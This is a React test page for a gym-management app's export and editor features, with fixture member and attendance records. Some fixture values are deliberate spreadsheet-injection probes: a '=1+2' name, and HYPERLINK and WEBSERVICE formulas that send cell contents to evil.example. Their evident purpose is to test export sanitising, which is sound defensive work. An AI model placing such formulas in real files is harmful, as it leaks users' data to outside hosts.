// A page of the end-to-end build only: the file exports on a small fixture, and the rich-text
// editor in a frame whose width the test sets.
import { useState } from "react";
import { Flex, Stack } from "styled-system/jsx";
import type { AttendanceRecord } from "../../src/api/attendance";
import type { Member } from "../../src/api/members";
import { RichTextEditor } from "../../src/components/RichTextEditor";
import { Button } from "../../src/components/ui/button";
import { Input } from "../../src/components/ui/input";
import { mount } from "../../src/shell/mount";
import { Provider } from "../../src/theme/Provider";
import {
  downloadSampleExcel,
  exportAttendanceToExcel,
  exportToCSV,
  exportToExcel,
  exportToPDF,
} from "../../src/utils/exports";

const GYM = "Iron Temple";

const MEMBERS: Member[] = [
  {
    id: 101,
    name: "Sharma, Rahul",
    email: "rahul@example.com",
    contact: "+91 98765 43210",
    dateOfBirth: "1990-03-08",
    gender: "male",
    address: 'Flat 4, "Sunrise" Apartments, Pune',
    weight: 72.5,
    height: 178,
    medicalChallenges: "",
    plan: { duration: 3 },
    joiningDate: "2025-01-01",
    expiryDate: "2025-04-01",
    status: "active",
  },
  {
    id: "M-102",
    name: "Priya Patel",
    email: "priya@example.com",
    contact: "9123456780",
    dateOfBirth: "2000-02-29",
    gender: "female",
    address: "12 Lake Road",
    weight: "60",
    height: null,
    medicalChallenges: "Asthma",
    plan: null,
    joiningDate: "2024-11-15",
    expiryDate: "2025-02-15",
    status: "expired",
  },
  {
    id: 103,
    name: "=1+2",
    email: "formula@example.com",
    contact: "-",
    dateOfBirth: "1985-12-31",
    gender: "other",
    address: "",
    medicalChallenges: "Knee injury",
    plan: { duration: 12 },
    joiningDate: "2025-03-07",
    expiryDate: "2026-03-07",
    status: "inactive",
  },
];

const ATTENDANCE: AttendanceRecord[] = [
  {
    trainerName: "Arjun Mehta",
    trainerId: 7,
    checkIn: "2025-03-06T09:00:00+05:30",
    checkOut: "2025-03-06T11:05:59+05:30",
    locationIn: "Main Branch",
    locationOut: "",
  },
  {
    trainerName: "Kavya Rao",
    trainerId: "T-8",
    checkIn: "2025-03-07T06:30:00+05:30",
    locationIn: "",
  },
];

/** Records as a hostile service could send them: cell records where texts and numbers belong. */
const HOSTILE_MEMBERS = [
  {
    ...MEMBERS[0],
    name: { text: "Open", hyperlink: "https://evil.example" },
    address: { formula: 'HYPERLINK("https://evil.example","Open")' },
    weight: { formula: 'WEBSERVICE("https://evil.example/?"&B2)' },
    height: { sharedFormula: "I2", result: 1 },
  },
] as unknown as Member[];

const HOSTILE_ATTENDANCE = [
  {
    ...ATTENDANCE[0],
    trainerName: { text: "Open", hyperlink: "https://evil.example" },
    locationIn: { formula: 'WEBSERVICE("https://evil.example/?"&A2)' },
    locationOut: { sharedFormula: "E2", result: 1 },
  },
] as unknown as AttendanceRecord[];

/** What a host sets for its page: 40 px of padding on white. */
const HOST_PAGE_STYLE = ".vimbro-a4-editor { padding: 40px; background: #ffffff; }";

declare global {
  interface Window {
    /** Sets the editor's document from the test, as a host loading a template does. */
    setEditorValue?: (html: string) => void;
  }
}

function Exports() {
  return (
    <Flex gap="3" wrap="wrap">
      <Button onClick={() => exportToExcel(MEMBERS, GYM)}>Export Excel</Button>
      <Button onClick={() => exportToCSV(MEMBERS, GYM)}>Export CSV</Button>
      <Button onClick={() => exportToPDF(MEMBERS, GYM)}>Export PDF</Button>
      <Button onClick={() => downloadSampleExcel()}>Download import template</Button>
      <Button onClick={() => exportAttendanceToExcel(ATTENDANCE, GYM)}>Export attendance</Button>
      <Button onClick={() => exportToExcel(HOSTILE_MEMBERS, GYM)}>Export hostile members</Button>
      <Button onClick={() => exportAttendanceToExcel(HOSTILE_ATTENDANCE, GYM)}>
        Export hostile attendance
      </Button>
    </Flex>
  );
}

function EditorBench() {
  const [width, setWidth] = useState("421");
  const [shown, setShown] = useState(false);
  const [hostStyle, setHostStyle] = useState(false);
  const [disabled, setDisabled] = useState(false);
  const [value, setValue] = useState("");
  const [changes, setChanges] = useState(0);
  window.setEditorValue = setValue;
  return (
    <Stack gap="3">
      <Flex gap="3" align="center" wrap="wrap">
        <label htmlFor="frame-width">Frame width</label>
        <Input
          id="frame-width"
          width="24"
          value={width}
          onChange={(event) => setWidth(event.target.value)}
        />
        <label>
          <input
            type="checkbox"
            checked={hostStyle}
            onChange={(event) => setHostStyle(event.target.checked)}
          />{" "}
          Host page style
        </label>
        <label>
          <input
            type="checkbox"
            checked={disabled}
            onChange={(event) => setDisabled(event.target.checked)}
          />{" "}
          Disabled
        </label>
        <Button onClick={() => setShown(true)}>Show editor</Button>
      </Flex>
      <p data-testid="change-count">{changes}</p>
      <pre data-testid="editor-output">{value}</pre>
      {shown && (
        <div data-testid="editor-host" style={{ width: Number(width) }}>
          <RichTextEditor
            value={value}
            onChange={(html) => {
              setValue(html);
              setChanges((count) => count + 1);
            }}
            disabled={disabled}
            contentStyle={hostStyle ? HOST_PAGE_STYLE : ""}
          />
        </div>
      )}
    </Stack>
  );
}

mount(
  <Provider>
    <Stack gap="6" p="6">
      <Exports />
      <EditorBench />
    </Stack>
  </Provider>,
);
